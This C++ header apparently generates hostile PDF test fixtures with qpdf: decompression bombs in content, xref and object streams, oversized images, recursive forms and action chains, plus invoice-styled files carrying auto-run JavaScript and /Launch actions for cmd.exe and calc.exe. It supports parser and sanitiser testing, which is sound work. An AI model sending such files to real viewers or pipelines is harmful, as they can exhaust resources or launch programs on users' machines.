// Small hostile PDF documents made with qpdf or laid out by hand: a content stream, a cross-reference stream
// or an object stream that inflates to far more than the file holds (or claims millions of objects), a huge
// image of a few bytes, forms that draw each other until the renderer never ends, and
// scripts and launch actions that a viewer would run. Each one fits in a few kB (the bomb in about a
// thousandth of what it inflates to).
#pragma once

#include <qpdf/QPDF.hh>
#include <qpdf/QPDFPageDocumentHelper.hh>
#include <qpdf/QPDFPageObjectHelper.hh>
#include <qpdf/QPDFWriter.hh>

#include <algorithm>
#include <cstdint>
#include <stdexcept>
#include <string>
#include <vector>
#include <zlib.h>

namespace hostile {

// prefix followed by fill bytes up to size bytes in all, as one zlib stream, made a block at a time (the fill
// is never held whole).
inline std::string Deflated(const std::string& prefix, unsigned long long size, char fill) {
    z_stream z{};
    if (deflateInit(&z, 9) != Z_OK)
        throw std::runtime_error("deflateInit");
    const std::string block(1 << 20, fill);
    std::string out;
    char buffer[1 << 16];
    unsigned long long left = size;
    bool first = true;
    int flush = Z_NO_FLUSH;
    do {
        const std::string& from = first && !prefix.empty() ? prefix : block;
        first = false;
        const size_t n = left < from.size() ? static_cast<size_t>(left) : from.size();
        left -= n;
        flush = left == 0 ? Z_FINISH : Z_NO_FLUSH;
        z.next_in = reinterpret_cast<Bytef*>(const_cast<char*>(from.data()));
        z.avail_in = static_cast<uInt>(n);
        do {
            z.next_out = reinterpret_cast<Bytef*>(buffer);
            z.avail_out = sizeof buffer;
            deflate(&z, flush);
            out.append(buffer, sizeof buffer - z.avail_out);
        } while (z.avail_out == 0);
    } while (flush != Z_FINISH);
    deflateEnd(&z);
    return out;
}

// size blanks as one zlib stream.
inline std::string DeflatedBlanks(unsigned long long size) {
    return Deflated({}, size, ' ');
}

// The document as written, its streams as they were given (nothing decoded or compressed again).
inline std::string Written(QPDF& pdf) {
    QPDFWriter writer(pdf);
    writer.setOutputMemory();
    writer.setDecodeLevel(qpdf_dl_none);
    writer.setCompressStreams(false);
    writer.write();
    const auto buffer = writer.getBufferSharedPointer();
    return std::string(reinterpret_cast<const char*>(buffer->getBuffer()), buffer->getSize());
}

// Adds an A4 page with the given resources and content to the document; returns the page.
inline QPDFObjectHandle AddA4Page(QPDF& pdf, QPDFObjectHandle resources, QPDFObjectHandle contents) {
    auto page = pdf.makeIndirectObject(QPDFObjectHandle::parse("<< /Type /Page /MediaBox [0 0 595 842] >>"));
    page.replaceKey("/Resources", resources);
    page.replaceKey("/Contents", contents);
    QPDFPageDocumentHelper(pdf).addPage(QPDFPageObjectHelper(page), false);
    return page;
}

inline QPDFObjectHandle Flated(QPDF& pdf, const std::string& deflated) {
    auto stream = QPDFObjectHandle::newStream(&pdf);
    stream.replaceStreamData(deflated, QPDFObjectHandle::newName("/FlateDecode"),
                             QPDFObjectHandle::newNull());
    return stream;
}

// One A4 page whose content stream is inflatedBytes of blanks (split over `parts` content streams of the
// page when parts > 1), deflated: 1 GiB takes about 1 MB.
inline std::string DeflateBombPdf(unsigned long long inflatedBytes, int parts = 1) {
    QPDF pdf;
    pdf.emptyPDF();
    auto contents = QPDFObjectHandle::newArray();
    const std::string part = DeflatedBlanks(inflatedBytes / parts);
    for (int i = 0; i < parts; ++i)
        contents.appendItem(Flated(pdf, part));
    contents.appendItem(QPDFObjectHandle::newStream(&pdf, "0 0 1 rg 100 100 200 200 re f\n"));
    AddA4Page(pdf, QPDFObjectHandle::newDictionary(), contents);
    return Written(pdf);
}

// One A4 page that draws an 8-bit grey image XObject of width x height pixels over the whole page; the
// image's data is one deflated row of black (the renderer would have to make up the rest).
inline std::string LargeImagePdf(long long width, long long height) {
    QPDF pdf;
    pdf.emptyPDF();
    auto image = Flated(pdf, DeflatedBlanks(1));
    image.getDict().replaceKey("/Type", QPDFObjectHandle::newName("/XObject"));
    image.getDict().replaceKey("/Subtype", QPDFObjectHandle::newName("/Image"));
    image.getDict().replaceKey("/Width", QPDFObjectHandle::newInteger(width));
    image.getDict().replaceKey("/Height", QPDFObjectHandle::newInteger(height));
    image.getDict().replaceKey("/ColorSpace", QPDFObjectHandle::newName("/DeviceGray"));
    image.getDict().replaceKey("/BitsPerComponent", QPDFObjectHandle::newInteger(8));
    auto resources = QPDFObjectHandle::parse("<< /XObject << >> >>");
    resources.getKey("/XObject").replaceKey("/Im0", image);
    AddA4Page(pdf, resources, QPDFObjectHandle::newStream(&pdf, "q 595 0 0 842 0 0 cm /Im0 Do Q\n"));
    return Written(pdf);
}

// One A4 page whose content holds an inline image of width x height pixels (one byte of data).
inline std::string LargeInlineImagePdf(long long width, long long height) {
    QPDF pdf;
    pdf.emptyPDF();
    const std::string content = "q 595 0 0 842 0 0 cm BI /W " + std::to_string(width) + " /H " +
                                std::to_string(height) + " /CS /G /BPC 8 ID \x80 EI Q\n";
    AddA4Page(pdf, QPDFObjectHandle::newDictionary(), QPDFObjectHandle::newStream(&pdf, content));
    return Written(pdf);
}

// One A4 page that draws form 0; form i draws form i + 1 `copies` times, and the last form fills a small
// rectangle: copies ^ depth rectangles from a file of a few kB.
inline std::string NestedFormsPdf(int depth, int copies) {
    QPDF pdf;
    pdf.emptyPDF();
    QPDFObjectHandle next = QPDFObjectHandle::newStream(&pdf, "0 0 1 rg 0.1 0.1 0.8 0.8 re f\n");
    for (int level = 0; level <= depth; ++level) {
        auto form = level == 0 ? next : QPDFObjectHandle::newStream(&pdf);
        if (level > 0) {
            std::string content;
            for (int i = 0; i < copies; ++i)
                content += "q 1 0 0 1 0.0" + std::to_string(i % 10) + " 0 cm /F Do Q\n";
            form.replaceStreamData(content, QPDFObjectHandle::newNull(), QPDFObjectHandle::newNull());
            auto resources = QPDFObjectHandle::parse("<< /XObject << >> >>");
            resources.getKey("/XObject").replaceKey("/F", next);
            form.getDict().replaceKey("/Resources", resources);
        }
        form.getDict().replaceKey("/Type", QPDFObjectHandle::newName("/XObject"));
        form.getDict().replaceKey("/Subtype", QPDFObjectHandle::newName("/Form"));
        form.getDict().replaceKey("/BBox", QPDFObjectHandle::parse("[0 0 1 1]"));
        next = form;
    }
    auto resources = QPDFObjectHandle::parse("<< /XObject << >> >>");
    resources.getKey("/XObject").replaceKey("/F", next);
    AddA4Page(pdf, resources, QPDFObjectHandle::newStream(&pdf, "q 500 0 0 700 40 60 cm /F Do Q\n"));
    return Written(pdf);
}

// A PDF 1.5 file laid out byte by byte, as a writer that keeps to no rule could: numbered objects, each
// where the cross-reference stream says, which a hostile file may make as large as it likes.
class RawPdf {
public:
    // Object n (from 1 on, in order) with the given body.
    void Object(int n, const std::string& body) {
        if (offsets_.size() <= static_cast<size_t>(n))
            offsets_.resize(n + 1);
        offsets_[n] = out_.size();
        out_ += std::to_string(n) + " 0 obj\n" + body + "\nendobj\n";
    }
    // Stream object n: the entries of its dictionary besides /Length, then its data as given.
    void Stream(int n, const std::string& entries, const std::string& data) {
        Object(n, "<< " + entries + " /Length " + std::to_string(data.size()) + " >>\nstream\n" + data +
                      "\nendstream");
    }
    size_t Offset(int n) const { return offsets_.at(n); }
    // The next object's place in the file.
    size_t End() const { return out_.size(); }
    // The file, its cross-reference stream at xrefOffset.
    std::string Finish(size_t xrefOffset) const {
        return out_ + "startxref\n" + std::to_string(xrefOffset) + "\n%%EOF\n";
    }

    // One entry of a cross-reference stream of /W [1 4 2]: the entry's type, its offset (or the object
    // stream's number) and its generation (or its index in the object stream).
    static std::string XRefEntry(int type, std::uint64_t field2, unsigned field3) {
        std::string entry(1, static_cast<char>(type));
        for (int shift = 24; shift >= 0; shift -= 8)
            entry += static_cast<char>((field2 >> shift) & 0xff);
        entry += static_cast<char>((field3 >> 8) & 0xff);
        entry += static_cast<char>(field3 & 0xff);
        return entry;
    }

private:
    std::string out_ = "%PDF-1.5\n%\xe2\xe3\xcf\xd3\n";
    std::vector<size_t> offsets_;
};

namespace detail {
// The objects of a one-page document: catalog 1, page tree 2, page 3 (drawing content stream 4).
inline const char* const kOnePage[] = {
    "<< /Type /Catalog /Pages 2 0 R >>",
    "<< /Type /Pages /Kids [3 0 R] /Count 1 >>",
    "<< /Type /Page /Parent 2 0 R /MediaBox [0 0 595 842] /Contents 4 0 R >>",
};
inline const char kBlueSquare[] = "0 0 1 rg 100 100 200 200 re f\n";

// The one A4 page as objects 1 to 4 of pdf; xref is where object 5, its cross-reference stream, begins.
// The entries of objects 0 to 5, in the stream's binary form.
inline std::string OnePageBeforeItsXRefStream(RawPdf& pdf, size_t& xref) {
    for (int n = 1; n <= 3; ++n)
        pdf.Object(n, kOnePage[n - 1]);
    pdf.Stream(4, "", kBlueSquare);
    xref = pdf.End();
    std::string entries = RawPdf::XRefEntry(0, 0, 65535);
    for (int n = 1; n <= 4; ++n)
        entries += RawPdf::XRefEntry(1, pdf.Offset(n), 0);
    entries += RawPdf::XRefEntry(1, xref, 0);
    return entries;
}
} // namespace detail

// One A4 page whose cross-reference stream inflates to about inflatedBytes: the entries of its five objects,
// then free entries (zeros) up to its /Size. claimedSize, when given, is the /Size written instead (an
// entry count the data does not hold).
inline std::string XRefStreamBombPdf(unsigned long long inflatedBytes, long long claimedSize = 0) {
    RawPdf pdf;
    size_t xref = 0;
    std::string entries = detail::OnePageBeforeItsXRefStream(pdf, xref);
    const unsigned long long count = std::max<unsigned long long>(inflatedBytes / 7, 6);
    const long long size = claimedSize > 0 ? claimedSize : static_cast<long long>(count);
    pdf.Stream(5,
               "/Type /XRef /Size " + std::to_string(size) + " /W [1 4 2] /Root 1 0 R /Filter /FlateDecode",
               Deflated(entries, count * 7, '\0'));
    return pdf.Finish(xref);
}

// One A4 page whose catalog, page tree and page lie in an object stream that inflates to about
// inflatedBytes: the three objects, then blanks. claimedCount, when given, is the /N written instead (more
// objects than the stream holds).
inline std::string ObjectStreamBombPdf(unsigned long long inflatedBytes, long long claimedCount = 0) {
    std::string header, objects;
    for (int n = 1; n <= 3; ++n) {
        header += std::to_string(n) + " " + std::to_string(objects.size()) + " ";
        objects += std::string(detail::kOnePage[n - 1]) + "\n";
    }
    RawPdf pdf;
    pdf.Stream(4, "", detail::kBlueSquare);
    pdf.Stream(5,
               "/Type /ObjStm /N " + std::to_string(claimedCount > 0 ? claimedCount : 3) + " /First " +
                   std::to_string(header.size()) + " /Filter /FlateDecode",
               Deflated(header + objects,
                        std::max<unsigned long long>(inflatedBytes, header.size() + objects.size()), ' '));
    const size_t xref = pdf.End();
    std::string entries = RawPdf::XRefEntry(0, 0, 65535);
    for (unsigned n = 1; n <= 3; ++n)
        entries += RawPdf::XRefEntry(2, 5, n - 1);
    entries += RawPdf::XRefEntry(1, pdf.Offset(4), 0) + RawPdf::XRefEntry(1, pdf.Offset(5), 0) +
               RawPdf::XRefEntry(1, xref, 0);
    pdf.Stream(6, "/Type /XRef /Size 7 /W [1 4 2] /Root 1 0 R", entries);
    return pdf.Finish(xref);
}

// One A4 page whose catalog, page tree and page lie in a small object stream (5), beside a second object
// stream (6) that inflates to about inflatedBytes and holds object 8, an integer. Object 8 is what `by`
// names: "/Length", the small object stream's length (a reader reads it to find that stream), or
// "/Encrypt", the file's encryption dictionary (a reader reads it as it opens the file).
inline std::string ReferredObjectStreamBombPdf(unsigned long long inflatedBytes, const std::string& by) {
    std::string header, objects;
    for (int n = 1; n <= 3; ++n) {
        header += std::to_string(n) + " " + std::to_string(objects.size()) + " ";
        objects += std::string(detail::kOnePage[n - 1]) + "\n";
    }
    const std::string small = Deflated(header + objects, header.size() + objects.size(), ' ');
    RawPdf pdf;
    pdf.Stream(4, "", detail::kBlueSquare);
    const std::string smallEntries =
        "/Type /ObjStm /N 3 /First " + std::to_string(header.size()) + " /Filter /FlateDecode";
    if (by == "/Length")
        pdf.Object(5, "<< " + smallEntries + " /Length 8 0 R >>\nstream\n" + small + "\nendstream");
    else
        pdf.Stream(5, smallEntries, small);
    pdf.Stream(6, "/Type /ObjStm /N 1 /First 4 /Filter /FlateDecode",
               Deflated("8 0 " + std::to_string(small.size()) + "\n", inflatedBytes, ' '));
    const size_t xref = pdf.End();
    std::string entries = RawPdf::XRefEntry(0, 0, 65535);
    for (unsigned n = 1; n <= 3; ++n)
        entries += RawPdf::XRefEntry(2, 5, n - 1);
    for (int n = 4; n <= 6; ++n)
        entries += RawPdf::XRefEntry(1, pdf.Offset(n), 0);
    entries += RawPdf::XRefEntry(1, xref, 0) + RawPdf::XRefEntry(2, 6, 0);
    pdf.Stream(7,
               "/Type /XRef /Size 9 /W [1 4 2] /Root 1 0 R" +
                   std::string(by == "/Encrypt" ? " /Encrypt 8 0 R /ID [<00> <00>]" : ""),
               entries);
    return pdf.Finish(xref);
}

// The document with an incremental update appended: a cross-reference table that lists no object and whose
// trailer names the file's last cross-reference section by `key` (/Prev, or /XRefStm as a file written for
// readers of both kinds does).
inline std::string WithUpdate(const std::string& pdf, const std::string& key = "/Prev") {
    const size_t mark = pdf.rfind("startxref\n");
    const std::string last = pdf.substr(mark + 10, pdf.find('\n', mark + 10) - mark - 10);
    const std::string updated = pdf.substr(0, mark);
    return updated + "xref\n0 1\n0000000000 65535 f \ntrailer\n<< /Size 6 /Root 1 0 R " + key + " " + last +
           " >>\nstartxref\n" + std::to_string(updated.size()) + "\n%%EOF\n";
}

// The document whose cross-reference stream gives the value of `key` (such as /Size or /Filter) as a
// reference to object 9, which an appended update holds: a reader that reads the update first resolves it.
inline std::string WithIndirectInXRef(const std::string& pdf, const std::string& key) {
    const size_t dict = pdf.rfind("/Type /XRef");
    const size_t at = pdf.find(key + " ", dict) + key.size() + 1;
    const size_t end = std::min(pdf.find(" /", at), pdf.find(" >>", at));
    const std::string value = pdf.substr(at, end - at);
    const std::string replaced = pdf.substr(0, at) + "9 0 R" + pdf.substr(end);
    const size_t mark = replaced.rfind("startxref\n");
    const std::string last = replaced.substr(mark + 10, replaced.find('\n', mark + 10) - mark - 10);
    std::string updated = replaced.substr(0, mark);
    const std::string object = std::to_string(updated.size());
    updated += "9 0 obj\n" + value + "\nendobj\n";
    const size_t xref = updated.size();
    return updated + "xref\n0 1\n0000000000 65535 f \n9 1\n" + std::string(10 - object.size(), '0') + object +
           " 00000 n \ntrailer\n<< /Size 10 /Root 1 0 R /Prev " + last + " >>\nstartxref\n" +
           std::to_string(xref) + "\n%%EOF\n";
}

// An invoice as a hostile sender makes it: one A4 page with a script or launch at every place a viewer runs
// one by itself or on a click, beside what must stay: a link to an address, a link to page 1, and the
// e-invoice's XML as an embedded file. openAction is the document's /OpenAction, addressLink the action of
// the link to an address.
inline std::string
ActivePdf(const std::string& openAction = "<< /S /JavaScript /JS (app.alert\\(1\\)) >>",
          const std::string& addressLink = "<< /S /URI /URI (https://leverantor.example/faktura/4711) >>") {
    QPDF pdf;
    pdf.emptyPDF();
    auto page = AddA4Page(pdf, QPDFObjectHandle::newDictionary(),
                          QPDFObjectHandle::newStream(&pdf, "BT /F1 12 Tf 72 770 Td (Faktura 4711) Tj ET\n"));
    page.replaceKey("/AA", QPDFObjectHandle::parse("<< /O << /S /Launch /F (cmd.exe) >> "
                                                   "/C << /S /GoTo /D [0 /Fit] >> >>"));
    auto link = [&](const std::string& action) {
        return pdf.makeIndirectObject(QPDFObjectHandle::parse(
            "<< /Type /Annot /Subtype /Link /Rect [72 700 300 720] /A " + action + " >>"));
    };
    auto annots = QPDFObjectHandle::newArray();
    annots.appendItem(link(addressLink));
    annots.appendItem(link("<< /S /Launch /Win << /F (calc.exe) >> >>"));
    annots.appendItem(link("<< /S /GoTo /D [0 /Fit] /Next << /S /JavaScript /JS (this.print\\(\\)) >> >>"));
    // a field whose keystroke script runs as the approver types
    annots.appendItem(pdf.makeIndirectObject(
        QPDFObjectHandle::parse("<< /Type /Annot /Subtype /Widget /FT /Tx /T (belopp) /Rect [72 600 300 620] "
                                "/AA << /K << /S /JavaScript /JS (AFNumber_Keystroke\\(2\\)) >> >> >>")));
    page.replaceKey("/Annots", annots);

    auto root = pdf.getRoot();
    root.replaceKey("/OpenAction", QPDFObjectHandle::parse(openAction));
    root.replaceKey("/AA",
                    QPDFObjectHandle::parse("<< /WC << /S /JavaScript /JS (app.launchURL\\(1\\)) >> >>"));
    auto xml = QPDFObjectHandle::newStream(&pdf, "<?xml version=\"1.0\"?><Invoice><ID>4711</ID></Invoice>");
    xml.getDict().replaceKey("/Type", QPDFObjectHandle::newName("/EmbeddedFile"));
    auto spec =
        pdf.makeIndirectObject(QPDFObjectHandle::parse("<< /Type /Filespec /F (faktura.xml) /EF << >> >>"));
    spec.getKey("/EF").replaceKey("/F", xml);
    auto names = QPDFObjectHandle::parse(
        "<< /JavaScript << /Names [(start) << /S /JavaScript /JS (app.alert\\(2\\)) >>] >> "
        "/EmbeddedFiles << /Names [(faktura.xml) null] >> >>");
    names.getKey("/EmbeddedFiles").getKey("/Names").setArrayItem(1, spec);
    root.replaceKey("/Names", names);
    auto form = QPDFObjectHandle::parse("<< /Fields [] >>");
    form.getKey("/Fields").appendItem(annots.getArrayItem(3));
    form.replaceKey("/XFA",
                    QPDFObjectHandle::newStream(&pdf, "<xdp:xdp><script>app.alert(3)</script></xdp:xdp>"));
    root.replaceKey("/AcroForm", form);
    return Written(pdf);
}

// A cross-reference stream whose filters are a chain of two FlateDecode and an ASCIIHexDecode: its entries in
// hex, then hiddenBytes of blanks that the hex filter passes over. What the last filter gives is small; what
// the filter before it gives is hiddenBytes (16 GiB take a 39 KB file).
inline std::string XRefFilterChainPdf(unsigned long long hiddenBytes) {
    RawPdf pdf;
    size_t xref = 0;
    std::string entries = detail::OnePageBeforeItsXRefStream(pdf, xref);
    std::string hex;
    for (unsigned char c : entries) {
        const char digits[] = "0123456789abcdef";
        hex += digits[c >> 4];
        hex += digits[c & 15];
    }
    const std::string once = Deflated(hex, hex.size() + hiddenBytes, ' ');
    pdf.Stream(
        5, "/Type /XRef /Size 6 /W [1 4 2] /Root 1 0 R /Filter [/FlateDecode /FlateDecode /ASCIIHexDecode]",
        Deflated(once, once.size(), ' '));
    return pdf.Finish(xref);
}

// One A4 page whose content stream has the filters [/FlateDecode /ASCIIHexDecode]: a blue square in hex, then
// hiddenBytes of blanks that the hex filter passes over.
inline std::string ContentFilterChainPdf(unsigned long long hiddenBytes) {
    QPDF pdf;
    pdf.emptyPDF();
    std::string hex;
    for (unsigned char c : std::string(detail::kBlueSquare)) {
        const char digits[] = "0123456789abcdef";
        hex += digits[c >> 4];
        hex += digits[c & 15];
    }
    auto content = QPDFObjectHandle::newStream(&pdf);
    content.replaceStreamData(Deflated(hex + ">", hex.size() + 1 + hiddenBytes, ' '),
                              QPDFObjectHandle::parse("[/FlateDecode /ASCIIHexDecode]"),
                              QPDFObjectHandle::newNull());
    AddA4Page(pdf, QPDFObjectHandle::newDictionary(), content);
    return Written(pdf);
}

// Codestream headers that declare an image's size, and nothing after them: a JPEG frame header (SOF0), a
// JPEG 2000 codestream (SIZ), a JP2 file (an image header box and a codestream box, each of its own size),
// and a JBIG2 page information segment.
inline std::string Be(std::uint64_t v, int bytes) {
    std::string out;
    for (int i = bytes - 1; i >= 0; --i)
        out += static_cast<char>((v >> (8 * i)) & 0xff);
    return out;
}
inline std::string JpegHeader(unsigned width, unsigned height) {
    return Be(0xffd8, 2) + Be(0xffe0, 2) + Be(16, 2) + std::string("JFIF\0\1\1\0\0\1\0\1\0\0", 14) +
           Be(0xffc0, 2) + Be(11, 2) + Be(8, 1) + Be(height, 2) + Be(width, 2) + Be(1, 1) + Be(0x011100, 3) +
           Be(0xffd9, 2);
}
inline std::string J2kHeader(unsigned width, unsigned height) {
    return Be(0xff4fff51, 4) + Be(41, 2) + Be(0, 2) + Be(width, 4) + Be(height, 4) + Be(0, 8) + Be(width, 4) +
           Be(height, 4) + Be(0, 8) + Be(1, 2) + Be(0x070101, 3) + Be(0xffd9, 2);
}
inline std::string Jp2Header(unsigned boxWidth, unsigned boxHeight, unsigned width, unsigned height) {
    const std::string ihdr =
        Be(22, 4) + "ihdr" + Be(boxHeight, 4) + Be(boxWidth, 4) + Be(1, 2) + Be(0x07070000, 4);
    const std::string codestream = J2kHeader(width, height);
    return Be(12, 4) + "jP  " + Be(0x0d0a870a, 4) + Be(20, 4) + "ftypjp2 " + Be(0, 4) + "jp2 " +
           Be(8 + ihdr.size(), 4) + "jp2h" + ihdr + Be(8 + codestream.size(), 4) + "jp2c" + codestream;
}
inline std::string Jbig2PageHeader(unsigned width, unsigned height) {
    return Be(0, 4) + Be(48, 1) + Be(0, 1) + Be(1, 1) + Be(19, 4) + Be(width, 4) + Be(height, 4) + Be(0, 8) +
           Be(1, 1) + Be(0, 2) + Be(1, 4) + Be(51, 1) + Be(0, 1) + Be(1, 1) + Be(0, 4);
}

// One A4 page that draws a 100 x 100 image whose data, stored with the given filters (a name or an array),
// is `data`.
inline std::string CodestreamImagePdf(const std::string& filters, const std::string& data) {
    QPDF pdf;
    pdf.emptyPDF();
    auto image = QPDFObjectHandle::newStream(&pdf);
    auto filter = QPDFObjectHandle::parse(filters);
    const bool flated = filter.isArray() && filter.getArrayItem(0).isNameAndEquals("/FlateDecode");
    image.replaceStreamData(flated ? Deflated(data, data.size(), ' ') : data, filter,
                            QPDFObjectHandle::newNull());
    image.getDict().replaceKey("/Type", QPDFObjectHandle::newName("/XObject"));
    image.getDict().replaceKey("/Subtype", QPDFObjectHandle::newName("/Image"));
    image.getDict().replaceKey("/Width", QPDFObjectHandle::newInteger(100));
    image.getDict().replaceKey("/Height", QPDFObjectHandle::newInteger(100));
    image.getDict().replaceKey("/ColorSpace", QPDFObjectHandle::newName("/DeviceGray"));
    image.getDict().replaceKey("/BitsPerComponent",
                               QPDFObjectHandle::newInteger(filters == "/JBIG2Decode" ? 1 : 8));
    auto resources = QPDFObjectHandle::parse("<< /XObject << >> >>");
    resources.getKey("/XObject").replaceKey("/Im0", image);
    AddA4Page(pdf, resources, QPDFObjectHandle::newStream(&pdf, "q 595 0 0 842 0 0 cm /Im0 Do Q\n"));
    return Written(pdf);
}

// One A4 page whose content holds an inline 100 x 100 image of JPEG data.
inline std::string InlineJpegPdf(const std::string& jpeg) {
    QPDF pdf;
    pdf.emptyPDF();
    AddA4Page(
        pdf, QPDFObjectHandle::newDictionary(),
        QPDFObjectHandle::newStream(&pdf, "q 595 0 0 842 0 0 cm BI /W 100 /H 100 /CS /G /BPC 8 /F /DCT ID " +
                                              jpeg + " EI Q\n"));
    return Written(pdf);
}

// One A4 page with a link whose action goes to the page and names, by /Next, action 1 twice; action i (1 to
// levels) goes to the page and names action i + 1 twice, and action levels + 1 is `last`. A walk that follows
// every name visits 2 ^ (levels + 1) actions; there are levels + 2.
inline std::string ActionChainPdf(int levels, const std::string& last) {
    QPDF pdf;
    pdf.emptyPDF();
    auto page = AddA4Page(pdf, QPDFObjectHandle::newDictionary(),
                          QPDFObjectHandle::newStream(&pdf, "0 0 1 rg 72 700 228 20 re f\n"));
    auto goTo = [&] {
        auto action = QPDFObjectHandle::parse("<< /S /GoTo /D [null /Fit] >>");
        action.getKey("/D").setArrayItem(0, page);
        return action;
    };
    QPDFObjectHandle next = pdf.makeIndirectObject(QPDFObjectHandle::parse(last));
    for (int level = 0; level <= levels; ++level) {
        auto action = goTo();
        auto twice = QPDFObjectHandle::newArray();
        twice.appendItem(next);
        twice.appendItem(next);
        action.replaceKey("/Next", twice);
        next = level < levels ? pdf.makeIndirectObject(action) : action;
    }
    auto link = QPDFObjectHandle::parse("<< /Type /Annot /Subtype /Link /Rect [72 700 300 720] >>");
    link.replaceKey("/A", next);
    auto annots = QPDFObjectHandle::newArray();
    annots.appendItem(pdf.makeIndirectObject(link));
    page.replaceKey("/Annots", annots);
    return Written(pdf);
}

// An invoice with media that plays by itself and actions other than going to a place or an address, beside
// what a viewer only shows or runs when clicked: a RichMedia annotation activated when the page opens, a
// Screen with a rendition, a movie, a sound and a 3D model; a button that imports data, a link that goes to
// the page and then submits the form and opens an embedded document (/Next), a named action, a javascript:
// address, an outline item that launches a program, and the catalog's base address (/URI /Base). What stays:
// links to an https address and to the page, a note, a square, a text field with its appearance, and an
// outline item that goes to the page.
inline std::string MediaAndActionsPdf() {
    QPDF pdf;
    pdf.emptyPDF();
    auto page = AddA4Page(pdf, QPDFObjectHandle::newDictionary(),
                          QPDFObjectHandle::newStream(&pdf, "BT /F1 12 Tf 72 770 Td (Faktura 4712) Tj ET\n"));
    auto annot = [&](const std::string& entries) {
        auto a = QPDFObjectHandle::parse("<< /Type /Annot /Rect [72 600 300 620] " + entries + " >>");
        if (a.getKey("/A").isDictionary() && a.getKey("/A").getKey("/S").isNameAndEquals("/GoTo"))
            a.getKey("/A").getKey("/D").setArrayItem(0, page);
        return pdf.makeIndirectObject(a);
    };
    auto appearance = QPDFObjectHandle::newStream(&pdf, "0 0 1 rg 0 0 228 20 re f\n");
    appearance.getDict().replaceKey("/Type", QPDFObjectHandle::newName("/XObject"));
    appearance.getDict().replaceKey("/Subtype", QPDFObjectHandle::newName("/Form"));
    appearance.getDict().replaceKey("/BBox", QPDFObjectHandle::parse("[0 0 228 20]"));
    auto field = annot("/Subtype /Widget /FT /Tx /T (belopp) /V (1234,50) /AP << /N null >>");
    field.getKey("/AP").replaceKey("/N", appearance);
    auto button =
        annot("/Subtype /Widget /FT /Btn /Ff 65536 /T (hamta) /A << /S /ImportData /F (data.fdf) >>");
    const char* const annots[] = {
        "/Subtype /RichMedia /RichMediaSettings << /Activation << /Condition /PO >> >> "
        "/RichMediaContent << /Assets << /Names [] >> /Configurations [] >>",
        "/Subtype /Screen /A << /S /Rendition /OP 0 /JS (app.alert\\(1\\)) >>",
        "/Subtype /Movie /Movie << /F (film.avi) >> /A true",
        "/Subtype /Sound /Sound null",
        "/Subtype /3D /3DD null /3DA << /A /PO >>",
        "/Subtype /Link /A << /S /GoTo /D [null /Fit] /Next [<< /S /SubmitForm /F "
        "(https://spridning.example/) >> "
        "<< /S /GoToE /T << /R /C /N (bilaga) >> >>] >>",
        "/Subtype /Link /A << /S /Named /N /Print >>",
        "/Subtype /Link /A << /S /URI /URI (javascript:app.alert\\(1\\)) >>",
        "/Subtype /Link /A << /S /URI /URI (https://leverantor.example/faktura/4712) >>",
        "/Subtype /Link /A << /S /GoTo /D [null /Fit] >>",
        "/Subtype /Text /Contents (Attesteras av ekonomi)",
        "/Subtype /Square /C [1 0 0]",
    };
    auto list = QPDFObjectHandle::newArray();
    for (const char* entries : annots)
        list.appendItem(annot(entries));
    list.appendItem(field);
    list.appendItem(button);
    page.replaceKey("/Annots", list);

    auto root = pdf.getRoot();
    auto form = QPDFObjectHandle::parse("<< /Fields [] >>");
    form.getKey("/Fields").appendItem(field);
    form.getKey("/Fields").appendItem(button);
    root.replaceKey("/AcroForm", form);
    root.replaceKey("/URI", QPDFObjectHandle::parse("<< /Base (https://spridning.example/) >>"));
    auto outlines = pdf.makeIndirectObject(QPDFObjectHandle::parse("<< /Type /Outlines /Count 2 >>"));
    auto first = pdf.makeIndirectObject(
        QPDFObjectHandle::parse("<< /Title (Faktura) /A << /S /GoTo /D [null /Fit] >> >>"));
    first.getKey("/A").getKey("/D").setArrayItem(0, page);
    auto second = pdf.makeIndirectObject(
        QPDFObjectHandle::parse("<< /Title (Bilaga) /A << /S /Launch /F (cmd.exe) >> >>"));
    for (auto item : {first, second})
        item.replaceKey("/Parent", outlines);
    first.replaceKey("/Next", second);
    second.replaceKey("/Prev", first);
    outlines.replaceKey("/First", first);
    outlines.replaceKey("/Last", second);
    root.replaceKey("/Outlines", outlines);
    return Written(pdf);
}

} // namespace hostile
